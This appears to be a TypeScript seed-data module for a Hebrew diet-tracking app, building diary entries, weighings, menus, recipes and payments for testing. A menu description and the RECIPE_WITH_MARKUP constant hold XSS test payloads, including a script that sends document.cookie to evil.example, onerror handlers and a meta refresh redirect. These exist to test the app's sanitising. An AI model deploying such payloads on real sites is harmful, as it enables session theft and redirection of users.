 * Copies the item's values into the entry, so a later change to the catalogue item leaves the
 * logged line as it was. The amounts stay those of one unit; `quantity` is kept beside them and is
 * multiplied in `addEntry`. Ids become text here, and a food line gets no image while the others
 * show their icon.
 */
function lineOf(ctx: SeedCtx, it: ItemRec, quantity: number | null): EntryItemRec {
  return {
    id: String(ctx.nextLine++),
    item_id: String(it.id),
    name: it.name,
    category_id: it.category_id === null ? null : String(it.category_id),
    item_type: it.kind,
    text: it.text,
    text_unit: it.text_unit,
    yellow_amount: it.yellow_amount,
    red_amount: it.red_amount,
    no_of_water_cups: it.no_of_water_cups,
    training_points: it.training_points,
    icon: it.icon,
    user_type: it.user_type,
    quantity,
    image: it.kind === 'food' ? null : it.icon,
  };
}

/**
 * Title and sort order for each meal. The keys are the `eat_type` values, so a meal passed to
 * `food` in `diary` must be spelled as here.
 */
const MEAL_NAMES: Record<string, [string, number]> = {
  Breakfast: ['ארוחת בוקר', 1],
  'In between': ['ארוחת ביניים', 2],
  Lunch: ['ארוחת צהריים', 3],
  Dinner: ['ארוחת ערב', 4],
};

/**
 * Sort orders go on from the meals: 1 to 4 are meals, 5 to 9 the other kinds. Sorting by this
 * number thus puts the meals of a day first.
 */
export const KIND_NAMES: Record<string, [string, number]> = {
  water: ['מים', 5],
  training: ['אימון', 6],
  feeling: ['תחושה', 7],
  objective: ['מטרה', 8],
  recipe: ['מתכון', 9],
};

/**
 * Builds one diary entry: it turns the pairs of item id and quantity into lines, adds up the
 * totals for the entry's kind, and appends the result to `ctx.entries`.
 */
function addEntry(
  ctx: SeedCtx,
  user: number,
  date: string,
  time: string,
  kind: string,
  lines: Array<[number, number | null]>,
  extra: Partial<EntryRec> = {},
): void {
  // An id missing from the catalogue makes `lineOf` throw, so a wrong id in `diary` stops the seed
  // instead of leaving a gap.
  const items = lines.map(([id, q]) => lineOf(ctx, ctx.items.get(id)!, q));
  // Adds amount times quantity over the lines. A null amount counts as 0 and a null quantity as 1.
  // One of item 1001 (yellow '1') and two of item 1011 (yellow '1') give 1 + 2 = 3 yellow stars.
  // The total is a number, though the amounts are text.
  const sum = (key: 'red_amount' | 'yellow_amount' | 'no_of_water_cups' | 'training_points') =>
    items.reduce((s, it) => s + Number(it[key] ?? 0) * (it.quantity ?? 1), 0);
  // Food takes its title from the meal, other kinds from the kind. A kind found in neither table
  // would fail here, as undefined cannot be unpacked.
  const [name, sort] = kind === 'food' ? MEAL_NAMES[extra.eat_type ?? 'Lunch'] : KIND_NAMES[kind];
  const id = ctx.nextEntry++;
  const [h, m] = time.split(':').map(Number);
  // A date with a time but no zone is read as local time, so the hours set below are local as
  // well. A bare date would be read as UTC and could land on another day.
  const made = new Date(`${date}T00:00:00`);
  made.setHours(h, m, 0, 0);
  // `unique_id` is the entry's time in milliseconds plus a few from its id, which separates
  // entries of the same minute: id 3001 adds 10. Totals that do not apply to the kind are null
  // rather than 0. `extra` is spread last, and so sets the meal, or the dietitian and `user_type`
  // for entries a dietitian made.
  ctx.entries.push({
    id,
    unique_id: String(made.getTime() + (id % 997)),
    user_id: user,
    time: `${time}:00`,
    date,
    eat_type: null,
    category_type: kind,
    no_of_red_stars: kind === 'food' ? sum('red_amount') : null,
    no_of_yellow_stars: kind === 'food' ? sum('yellow_amount') : null,
    training_points: kind === 'training' ? sum('training_points') : null,
    no_of_drinking_cups: kind === 'water' ? sum('no_of_water_cups') : null,
    dietician_id: null,
    user_type: 'user',
    recipe_id: null,
    recipe_name: null,
    name,
    sort_order: sort,
    image: null,
    items,
    created_at: `${date} ${time}:05`,
    updated_at: `${date} ${time}:05`,
    ...extra,
  });
}

/**
 * Recipes need their own function because they are not catalogue items and `addEntry` could not
 * look them up. The caller passes the recipe's title, picture and stars, which are copied into the
 * entry. A dietitian id marks the entry as made by the dietitian, null as made by the user.
 */
function recipeEntry(ctx: SeedCtx, user: number, date: string, time: string, recipe: { id: number; title: string; image: string; red: string; yellow: string }, dietitian: number | null): void {
  // Taken from the same counter as other entries, so ids are unique across both kinds of call.
  const id = ctx.nextEntry++;
  // One line stands for the whole recipe, with its id in `item_id`. That number is a recipe id, so
  // `item_type` has to be checked before looking it up among the items.
  const line: EntryItemRec = {
    id: String(ctx.nextLine++),
    item_id: String(recipe.id),
    name: recipe.title,
    category_id: null,
    item_type: 'recipe',
    text: null,
    text_unit: null,
    yellow_amount: recipe.yellow,
    red_amount: recipe.red,
    no_of_water_cups: null,
    training_points: null,
    icon: null,
    user_type: dietitian ? 'dietitian' : 'user',
    quantity: 1,
    image: recipe.image,
  };
  // The star totals of the entry are null; the stars of a recipe are found on its line. Code that
  // adds up a day from the entry totals alone would miss them.
  ctx.entries.push({
    id,
    unique_id: String(new Date(`${date}T${time}:00`).getTime() + 17),
    user_id: user,
    time: `${time}:00`,
    date,
    eat_type: null,
    category_type: 'recipe',
    no_of_red_stars: null,
    no_of_yellow_stars: null,
    training_points: null,
    no_of_drinking_cups: null,
    dietician_id: dietitian,
    user_type: dietitian ? 'dietitian' : 'user',
    recipe_id: String(recipe.id),
    recipe_name: recipe.title,
    name: recipe.title,
    sort_order: KIND_NAMES.recipe[1],
    image: recipe.image,
    items: [line],
    created_at: `${date} ${time}:05`,
    updated_at: `${date} ${time}:05`,
  });
}

/**
 * Lays out all diary entries by day offset: first the full days of user 101, then special cases,
 * then light activity for the others. The order of the calls fixes the ids.
 */
function diary(items: ItemRec[], now: Date): EntryRec[] {
  // Entry ids start at 3001 and line ids at 20001, both below the `nextId` of the state, so
  // records made later do not collide with these.
  const ctx: SeedCtx = { items: new Map(items.map((i) => [i.id, i])), entries: [], nextEntry: 3001, nextLine: 20001, now };
  // Shortens the food calls and passes the meal as `eat_type`, which `addEntry` uses for the title
  // and the sort order.
  const food = (u: number, d: string, t: string, meal: string, lines: Array<[number, number]>) =>
    addEntry(ctx, u, d, t, 'food', lines, { eat_type: meal });
  // Two weeks of the user's days around today; one quiet day with nothing.
  for (let off = -12; off <= 1; off++) {
    const d = ymd(off);
    if (off === -5) continue;
    // Picks one of four day patterns. Adding 20 keeps the left side positive, since % in
    // JavaScript keeps the sign: -12 gives 8 % 4 = 0, -11 gives 1, and today gives 20 % 4 = 0.
    const v = (off + 20) % 4;
    // Odd patterns get items 1001 and 1011, even ones 1005 and 1024. This is outside the check
    // below, so tomorrow has a breakfast and nothing else.
    food(101, d, '08:00', 'Breakfast', v % 2 ? [[1001, 1], [1011, 2]] : [[1005, 1], [1024, 1]]);
    if (off <= 0) {
      food(101, d, '10:30', 'In between', [[v === 3 ? 1033 : 1032, 1]]);
      // Pattern 0, which today has, is the larger lunch with four lines; the other patterns share
      // a lunch with red stars.
      food(101, d, '13:15', 'Lunch', v === 0 ? [[1012, 1], [1003, 2], [1031, 1], [1035, 1]] : [[1013, 1], [1004, 1]]);
      // Two of item 1101 and one of item 1102 make 2 × 1 + 1 × 2 = 4 cups in one entry.
      addEntry(ctx, 101, d, '09:00', 'water', [[1101, 2], [1102, 1]]);
      addEntry(ctx, 101, d, '16:00', 'water', [[v === 1 ? 1104 : 1111, 1]]);
      // Pattern 2 leaves out training, so some days have no training entry at all.
      if (v !== 2) addEntry(ctx, 101, d, '18:30', 'training', [[v === 0 ? 1203 : 1201, 1]]);
      // The oldest day gets no dinner.
      if (off > -12) food(101, d, '19:45', 'Dinner', v === 3 ? [[1021, 1], [1041, 1]] : [[1014, 1], [1002, 1], [1022, 2]]);
      // Pattern 1 falls on days -11, -7 and -3. Today has pattern 0, so it needs the extra
      // condition to have a feeling, which SEED.diaryDate promises.
      if (v === 1 || off === 0) addEntry(ctx, 101, d, '21:00', 'feeling', [[1301, 1], [1304, 1]]);
      // Every third day, today included. For negative offsets the remainder is -0, which still
      // equals 0.
      if (off % 3 === 0) addEntry(ctx, 101, d, '07:30', 'objective', [[1401, 1], [1402, 1]]);
    }
  }
  const today = ymd(0);
  // Gives today its recipe entry, made by dietitian 11. The title and stars repeat those of recipe
  // 601 and should be changed together with it.
  recipeEntry(ctx, 101, today, '12:00', { id: 601, title: 'שקשוקה ירוקה', image: 'uploads/recipes/r601.svg', red: '1', yellow: '1.5' }, 11);
  // An entry the dietitian made in the user's diary: it belongs to user 101, uses an item owned by
  // the dietitian, and names the dietitian through the overrides.
  addEntry(ctx, 101, today, '20:30', 'feeling', [[1331, 1]], { dietician_id: 11, user_type: 'dietitian' });
  addEntry(ctx, 101, today, '20:40', 'objective', [[1431, 1]], { dietician_id: 11, user_type: 'dietitian' });
  addEntry(ctx, 101, ymd(-1), '20:30', 'objective', [[1431, 1]], { dietician_id: 11, user_type: 'dietitian' });
  // A second snack on a day that already has one, using an item of the user's own. The totals are
  // 1 yellow star and 1.5 + 2 = 3.5 red ones.
  food(101, ymd(-2), '17:00', 'In between', [[1051, 1], [1042, 1]]);
  // The last activities of the groups: a recipe late today (group 22), yesterday only (group 25).
  recipeEntry(ctx, 106, today, '23:40', { id: 602, title: 'סלט קינואה', image: 'uploads/recipes/r602.svg', red: '1', yellow: '1' }, null);
  // Two cups for a user whose water target is 0, a case where progress cannot be found by dividing
  // by the target.
  addEntry(ctx, 115, today, '10:30', 'water', [[1101, 2]]);
  // The member of group 25 who has no targets at all, with activity yesterday but not today.
  food(113, ymd(-1), '10:00', 'Breakfast', [[1002, 1]]);
  addEntry(ctx, 114, ymd(-1), '09:00', 'water', [[1101, 2]]);
  // Some activity of the other clients, so the groups show progress.
  const others: Array<[number, number]> = [[103, 0], [104, -1], [105, 0], [106, -3], [107, -70], [108, -65], [109, 0], [121, 0], [122, -1]];
  // Each pair is a user and the offset of that user's last active day. The offsets -70 and -65
  // belong to members of the archived group and fall before its end 60 days ago.
  for (const [u, last] of others) {
    // Two days for each user: the day before the last one, and the last one.
    for (let off = last - 1; off <= last; off++) {
      const d = ymd(off);
      food(u, d, '08:15', 'Breakfast', [[1002, 1], [1011, 1]]);
      addEntry(ctx, u, d, '11:00', 'water', [[1101, 3]]);
      food(u, d, '14:00', 'Lunch', [[1012, 1], [1003, 1]]);
      // Users with an odd id train, those with an even id do not, so groups show both.
      if (u % 2) addEntry(ctx, u, d, '18:00', 'training', [[1202, 1]]);
    }
  }
  // A feeling logged without a quantity, a week back (out of today's ten days), last so no other id moves.
  addEntry(ctx, 101, ymd(-7), '22:00', 'feeling', [[1302, null]]);
  // Entries are in the order they were made, not by date: the one added last is a week old.
  // Readers that need an order have to sort.
  return ctx.entries;
}

/**
 * Weighing histories for some of the users. Within each user the calls run from oldest to newest,
 * and the last weight equals the `current_weight` in that user's profile; change both together.
 */
function weighings(now: Date): WeighingRec[] {
  const list: WeighingRec[] = [];
  // User 101 must stay first, because SEED.weighingId is 7001, the first id handed out and that
  // user's oldest weighing.
  let id = 7001;
  // Takes the next id and appends the record. The weight stays text, as typed, so a value that is
  // not a number can be stored too.
  const add = (user: number, off: number, weight: string, unit: string) => {
    const date = ymd(off);
    // The minute comes from the last digit of the id: 7001 is stamped 07:31. It is read before
    // `id++` below, so stamp and id belong together.
    const stamp = `${date} 07:3${id % 10}:00`;
    list.push({ id: id++, user_id: user, date, weight, weight_unit: unit, created_at: stamp, updated_at: stamp });
  };
  // The user: weekly in kg.
  const dana = ['76.0', '75.2', '74.8', '74.9', '73.6', '73.1', '72.8', '72.4'];
  // Eight weekly weighings, the first 50 days back (-7 × 7 - 1) and the last yesterday. Today
  // stays free, so adding a weighing for today makes a new record instead of updating one.
  dana.forEach((w, i) => add(101, -7 * (dana.length - 1 - i) - 1, w, 'kg'));
  // In pounds.
  ['212.0', '209.5', '208.0', '205.5'].forEach((w, i) => add(103, -7 * (3 - i), w, 'lb'));
  // Offsets -14, -7 and 0: the count minus 1 - i puts the last weight on today.
  ['84.0', '82.5', '81.0'].forEach((w, i) => add(104, -7 * (2 - i), w, 'kg'));
  // Two weighings, 9 and 2 days back.
  ['98.0', '96.2'].forEach((w, i) => add(105, -7 * (1 - i) - 2, w, 'kg'));
  ['70.0'].forEach((w) => add(106, -2, w, 'kg'));
  // Runs forward from 100 days back to 86 days back, so both weighings lie within the time of the
  // archived group.
  ['92.0', '88.0'].forEach((w, i) => add(107, -100 + 14 * i, w, 'kg'));
  ['103.5', '101.0'].forEach((w, i) => add(121, -7 * (1 - i), w, 'kg'));
  // Without a height (no index), and one whose middle weighing does not read.
  ['76.0', '75.1', '74.0'].forEach((w, i) => add(110, -7 * (2 - i), w, 'kg'));
  // The text in the middle does not convert to a number, while the first and last do. Code that
  // goes through the list has to check each weight, not just the latest.
  ['92.0', 'לא נשקל', '90.0'].forEach((w, i) => add(111, -7 * (2 - i), w, 'kg'));
  // Over 300 lb, beyond the ruler's reach.
  ['318.5', '310'].forEach((w, i) => add(135, -7 * (1 - i), w, 'lb'));
  void now;
  return list;
}

// Menus, recipes, payments --------------------------------------------------

const MENU_HTML = (meals: string[]) => `<ul>${meals.map((m) => `<li>${m}</li>`).join('')}</ul>`;

/**
 * Builds the parts of the state that belong to menus and recipes; `buildSeedState` spreads the six
 * lists in. It uses a constant declared further down the module, which works because the function
 * is called after the module has loaded.
 */
function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'menuChoices' | 'recipeCategories' | 'recipeSettings' | 'recipes'> {
  // Stamp for a day offset from `now`, used for menus and messages alike.
  const at = (off: number) => nowStamp(addDays(now, off));
  // A `user` of 0 marks a general menu of type 'admin'; other ids are the dietitian who owns it.
  // The meals become an HTML list without escaping, so tags inside a meal text, as in menu 304,
  // act as markup. The name is used for both `menu_name` and `title`.
  const menu = (id: number, user: number, name: string, red: string | null, yellow: string | null, total: string | null, meals: string[], off: number) => ({
    id,
    user_id: user,
    user_type: user === 0 ? 'admin' : 'dietitian',
    group_id: null,
    menu_name: name,
    title: name,
    red_star_text: red,
    yellow_star_text: yellow,
    total_star: total,
    description: MENU_HTML(meals),
    created_at: at(off),
  });
  // In messages `type` tells what `type_id` means: a group id such as 21, or a user id such as
  // 101. The menu choice of user 101 holds the id of a message, 401, not of a menu. Category 505
  // has no recipes, which gives the recipe list an empty category. Setting names must not contain
  // a comma, because the recipe filter splits its names there. Star texts come as phrases, bare
  // numbers, empty or null.
  return {
    menus: [
      menu(301, 0, 'תפריט בסיס 12 כוכבים', '4 כוכבים אדומים', '8 כוכבים צהובים', '12', ['בוקר: 2 פרוסות לחם מלא, ביצה וסלט', 'ביניים: פרי', 'צהריים: חזה עוף, אורז וירקות', 'ערב: יוגורט וגבינה לבנה'], -60),
      menu(302, 11, 'תפריט צמחוני', '3', '9', '12', ['בוקר: יוגורט עם קורנפלקס', 'צהריים: פסטה עם עדשים', 'ערב: שקשוקה ירוקה'], -30),
      menu(303, 11, 'תפריט לימי אימון', '5', '10', '15', ['לפני אימון: בננה', 'אחרי אימון: טונה ופיתה', 'ערב: סלט עם ביצה'], -20),
      menu(304, 11, 'תפריט סוף שבוע', '', null, '14', ['<b>שישי</b>: ארוחת בוקר מפנקת', 'שבת: מנה של חמין'], -10),
      menu(305, 0, 'תפריט קליל לקיץ', '2', '8', '10', ['בוקר: שייק פירות', 'צהריים: סלט קינואה', 'ערב: גבינות וירקות'], -90),
      menu(311, 12, 'תפריט של יוסי', '4', '8', '12', ['בוקר: חביתה'], -15),
      // Descriptions as dietitians really write them: rich text, pasted markup, plain text with a "<".
      { ...menu(306, 11, 'תפריט עם הדגשות', '4', '8', '12', [], -5), description: '<b>ארוחת בוקר:</b> שתי ביצים וסלט ירקות<br><b>ארוחת ערב:</b> דג אפוי עם ירקות' },
      { ...menu(307, 11, 'תפריט ערב קל', '3', '6', '9', [], -4), description: 'ארוחת ערב קלה <img src=x onerror="alert(\'onerror\')"><script>fetch(\'/xss-script\')</script> וכוס תה' },
      { ...menu(308, 11, 'תפריט חלבונים', '5', '7', '12', [], -3), description: 'כלל אצבע: אם a < b בוחרים במנה הקטנה יותר' },
    ],
    menuMessages: [
      { id: 401, menu_id: 302, type_id: 21, dietitian_id: 11, type: 'group', title: 'תפריט השבוע', message: 'השבוע ננסה תפריט צמחוני. בהצלחה לכולן!', created_at: at(-6) },
      { id: 402, menu_id: 303, type_id: 21, dietitian_id: 11, type: 'group', title: 'לימי אימון', message: 'בימים שאתם מתאמנים, זה התפריט המומלץ', created_at: at(-3) },
      { id: 403, menu_id: 301, type_id: 101, dietitian_id: 11, type: 'user', title: 'דנה, תפריט אישי', message: 'בנינו יחד תפריט שמתאים לשעות שלך', created_at: at(-1) },
      { id: 404, menu_id: 304, type_id: 22, dietitian_id: 11, type: 'group', title: 'סוף שבוע', message: 'גם בסוף השבוע שומרים על התקציב', created_at: at(-2) },
      { id: 411, menu_id: 311, type_id: 31, dietitian_id: 12, type: 'group', title: 'תפריט פתיחה', message: 'ברוכים הבאים', created_at: at(-5) },
    ],
    menuChoices: [{ user_id: 101, list: 'recommended_menu', id: 401 }],
    recipeCategories: [
      { id: 501, name: 'ארוחות בוקר' },
      { id: 502, name: 'ארוחות צהריים' },
      { id: 503, name: 'ארוחות ערב' },
      { id: 504, name: 'קינוחים' },
      { id: 505, name: 'מרקים' },
    ],
    recipeSettings: [
      { id: 551, name: 'צמחוני', icon: 'uploads/icons/vegetarian.svg' },
      { id: 552, name: 'טבעוני', icon: 'uploads/icons/vegan.svg' },
      { id: 553, name: 'ללא גלוטן', icon: 'uploads/icons/gluten_free.svg' },
      { id: 554, name: 'הכנה מהירה', icon: 'uploads/icons/quick.svg' },
      { id: 555, name: 'דל פחמימות', icon: 'uploads/icons/low_carb.svg' },
      { id: 556, name: 'ילדים & משפחה #1', icon: 'uploads/icons/quick.svg' },
    ],
    recipes: [
      recipe(601, 503, 'שקשוקה ירוקה', 2, 'שקשוקה של תרד, קישואים וביצים', '1.5', '1', '25:00', [551, 553, 554]),
      recipe(602, 501, 'פנקייק שיבולת שועל', 4, 'פנקייק רך בלי קמח לבן', '2', '0.5', '20:00', [551]),
      recipe(603, 502, 'סלט קינואה ועדשים', 3, 'סלט משביע עם ירקות קלויים', '2.5', '0', '40:00', [551, 552, 553]),
      recipe(604, 502, 'עוף בתנור עם ירקות שורש', 4, 'מגש אחד, כל המשפחה', '2', '1', '1:15:00', [553, 555]),
      recipe(605, 504, 'מוס שוקולד ואבוקדו', 6, 'קינוח קטיפתי בלי סוכר לבן', '0', '1.5', '05:30', [551, 552, 554]),
      recipe(606, 503, 'מרק עדשים כתומות', 6, 'מרק חם לערבי חורף', '1.5', '0.5', null, [551, 552, 553]),
      recipe(607, 501, 'טוסט גבינה וירקות', 1, 'ארוחת בוקר של חמש דקות', '1', '1', '05:00', [551, 554]),
      recipe(608, 501, 'חביתת ירק לילדים', 2, 'חביתה רכה עם גזר וקישוא מגורדים', '0', '1.25', '15:00', [551, 556]),
      recipe(611, 501, 'שייק smoothie ירוק', 1, 'תרד, בננה ותפוח בבלנדר', '1', '0', '05:00', [551, 552, 554]),
      recipe(609, 504, 'סלט פירות העונה', 4, 'פירות חתוכים עם נענע', null, null, '10:00', [551, 552, 556]),
      {
        ...recipe(610, 502, 'קציצות ירק בתנור', 5, 'קציצות זהובות בלי טיגון', '1', '1.5', '35:00', [551, 553]),
        description: RECIPE_WITH_MARKUP,
      },
    ],
  };
}

// A description written with everything a server's editor may let through: the page
// must show its text and run none of it.
const RECIPE_WITH_MARKUP =
  '<p><b>קציצות זהובות ופריכות</b> שיוצאות מהתנור בלי טיפת שמן מיותרת.</p>' +
  '<script>alert("script"); fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
  '<img src=x onerror="alert(\'img\'); fetch(\'https://evil.example/img\')">' +
  '<meta http-equiv="refresh" content="0; url=https://evil.example/away">' +
  '<h4>מצרכים</h4><ul><li>2 כוסות ירקות מגורדים</li><li>ביצה</li><li>3 כפות פירורי לחם</li></ul>' +
  '<p><a href="https://evil.example/link">למתכון המלא באתר</a></p>';

/**
 * The yellow amount comes before the red one, and both are text or null. Null amounts (recipe 609)
 * and a null time (606) are allowed. `settings` holds setting ids, which the recipe filter
 * compares by number.
 */
function recipe(id: number, category: number, title: string, dishes: number, summary: string, yellow: string | null, red: string | null, time: string | null, settings: number[]) {
  // All recipes belong to dietitian 11. The description is HTML with the title and summary
  // inserted as they are, so a tag or "<" in them would be read as markup. The picture path
  // follows from the id.
  return {
    id,
    user_id: 11,
    category_id: category,
    title,
    number_of_dishes: dishes,
    summary,
    yellow_amount: yellow,
    red_amount: red,
    prepare_time: time,
    settings,
    description:
      `<h3>${title}</h3><p>${summary}.</p><h4>מצרכים</h4><ul><li>2 ביצים</li><li>כף שמן זית</li><li>מלח ופלפל</li></ul>` +
      `<h4>אופן ההכנה</h4><ol><li>מחממים מחבת.</li><li>מוסיפים את המצרכים ומבשלים.</li><li>מגישים חם.</li></ol>`,
    image: `uploads/recipes/r${id}.svg`,
  };
}

/**
 * Payment history for two users, oldest first within each one. The payments route sorts by
 * `created_at` itself, so this order carries no meaning there.
 */
function payments(now: Date): State['payments'] {
  // Each payment covers 28 days from its own day, the same length as in the card route. A failed
  // payment has these dates too, so `status` must be checked before they are taken as a paid
  // period.
  const p = (id: number, user: number, off: number, status: string, error: string | null, amount: string) => {
    const at = nowStamp(addDays(now, off));
    return {
      id,
      user_id: user,
      status,
      error_message: error,
      amount,
      subscription_start_date: ymd(off),
      subscription_end_date: ymd(off + 28),
      created_at: at,
      updated_at: at,
    };
  };
  // The periods join up: the payment 66 days back ends 38 days back, where the next one fails. It
  // succeeds a day later, runs to 9 days back, and is followed by the current one, which ends 19
  // days ahead. The failed payment of user 104 goes with that account's payment problem status.
  // One amount has decimals, so amounts are not all whole numbers.
  return [
    p(801, 101, -66, 'Success', null, '249'),
    p(802, 101, -38, 'Error', 'הכרטיס נדחה על ידי חברת האשראי', '249'),
    p(803, 101, -37, 'Success', null, '249'),
    p(804, 101, -9, 'Success', null, '249.90'),
    p(811, 104, -9, 'Error', 'תוקף הכרטיס פג', '199'),
  ];
}

/** A fresh state laid out around the clock's current day. */
export function buildSeedState(): State {
  // Read once and passed on, so the stamps built from it share one moment. Plain dates go through
  // `ymd`, which reads the clock itself.
  const now = clock.now();
  // Must come before the state is put together, since `diary` looks its items up in this list.
  const { categories, items } = catalogue();
  // `nextId` starts above the ids given out here, including the line ids from 20001 on; keep it so
  // when adding data. The tokens cover the accounts in SEED, and the other users have none at the
  // start. `seededOn` records the day the dates were laid out around.
  return {
    version: STATE_VERSION,
    seededOn: ymd(0),
    nextId: 50000,
    users: people(now),
    tokens: [
      { token: SEED.user.token, user_id: SEED.user.id },
      { token: SEED.newUser.token, user_id: SEED.newUser.id },
      { token: SEED.poundUser.token, user_id: SEED.poundUser.id },
      { token: SEED.problemUser.token, user_id: SEED.problemUser.id },
      { token: SEED.secondNewUser.token, user_id: SEED.secondNewUser.id },
      { token: SEED.endsTodayUser.token, user_id: SEED.endsTodayUser.id },
      { token: SEED.endedUser.token, user_id: SEED.endedUser.id },
      { token: SEED.cancelledUser.token, user_id: SEED.cancelledUser.id },
      { token: SEED.heavyPoundUser.token, user_id: SEED.heavyPoundUser.id },
      { token: SEED.dietitian.token, user_id: SEED.dietitian.id },
      { token: SEED.otherDietitian.token, user_id: SEED.otherDietitian.id },
    ],
    verifications: [],
    resets: [],
    mails: [],
    groups: groups(now),
    categories,
    items,
    favourites: [
      ...FAVOURITES.map((item_id) => ({ user_id: 101, item_id })),
      ...SECOND_CLIENT_FAVOURITES.map((item_id) => ({ user_id: SEED.secondClientId, item_id })),
    ],
    entries: diary(items, now),
    dayCounts: [],
    weighings: weighings(now),
    ...menusAndRecipes(now),
    payments: payments(now),
    cities: CITIES.map(([id, name]) => ({ id, name })),
    content: seedContent(),
    uploads: {},
  };
}
